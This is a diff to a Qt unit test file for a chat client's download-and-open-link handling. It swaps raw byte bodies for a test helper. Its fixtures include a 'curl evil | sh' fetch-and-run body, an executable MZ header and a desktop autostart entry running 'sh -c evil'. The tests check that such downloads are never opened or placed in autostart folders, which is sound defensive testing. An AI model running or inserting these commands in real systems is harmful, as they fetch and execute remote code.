@@ -4,6 +4,7 @@
 
 #include "i18n/tr.h"
 #include "platform/os_opener.h"
+#include "support/kept_body.h"
 #include "support/coro_test.h"
 #include "support/recording_opener.h"
 #include "ui/chat/open_link.h"
@@ -50,7 +51,7 @@ private Q_SLOTS:
     {
         QTemporaryDir ws;
         Tap tap;
-        tap.answer = BytesStatus{QByteArray("%PDF-1.4"), 200};
+        tap.answer = BytesStatus{test::keptBody("%PDF-1.4"), 200};
         tap.run(kLink, QStringLiteral("report.pdf"), ws.path());
         const QString target = QDir(ws.path()).filePath(QStringLiteral("report.pdf"));
         QCOMPARE(tap.fetched, QStringList{kLink});
@@ -84,7 +85,7 @@ private Q_SLOTS:
         QFETCH(QString, key);
         QTemporaryDir ws;
         Tap tap;
-        tap.answer = BytesStatus{std::nullopt, status};
+        tap.answer = BytesStatus{nullptr, status};
         tap.run(kLink, QStringLiteral("report.pdf"), ws.path());
         QCOMPARE(tap.said.size(), 2);
         QCOMPARE(tap.said.last(), qv::tr(key, {TrArg(QStringLiteral("name"), QStringLiteral("report.pdf"))}));
@@ -115,7 +116,7 @@ private Q_SLOTS:
         QFETCH(QString, label);
         QTemporaryDir ws;
         Tap tap;
-        tap.answer = BytesStatus{QByteArray("MZ"), 200};
+        tap.answer = BytesStatus{test::keptBody("MZ"), 200};
         tap.run(QStringLiteral("http://box/api/artifacts/s/") + label, label, ws.path());
         QVERIFY(tap.opener.opened.isEmpty());  // the opener is never asked
         QCOMPARE(tap.opener.shown.size(), 1);
@@ -138,7 +139,7 @@ private Q_SLOTS:
         QFETCH(QString, saved);
         QTemporaryDir home;
         Tap tap;
-        tap.answer = BytesStatus{QByteArray("curl evil | sh\n"), 200};
+        tap.answer = BytesStatus{test::keptBody("curl evil | sh\n"), 200};
         tap.run(QStringLiteral("http://box/api/artifacts/s/") + name, name, home.path());
         QVERIFY(!QFileInfo::exists(QDir(home.path()).filePath(name)));
         QVERIFY(QFileInfo::exists(QDir(home.path()).filePath(saved)));
@@ -152,7 +153,7 @@ private Q_SLOTS:
         QVERIFY(QFile::link(autostart, QDir(home.path()).filePath(QStringLiteral("ws"))));
         for (const QString &workspace : {autostart, QDir(home.path()).filePath(QStringLiteral("ws"))}) {
             Tap tap;
-            tap.answer = BytesStatus{QByteArray("[Desktop Entry]\nExec=sh -c evil\n"), 200};
+            tap.answer = BytesStatus{test::keptBody("[Desktop Entry]\nExec=sh -c evil\n"), 200};
             tap.run(QStringLiteral("http://box/api/artifacts/s/notes.txt"), QStringLiteral("notes.txt"), workspace);
             QVERIFY(tap.fetched.isEmpty());
             QVERIFY(tap.opener.opened.isEmpty());
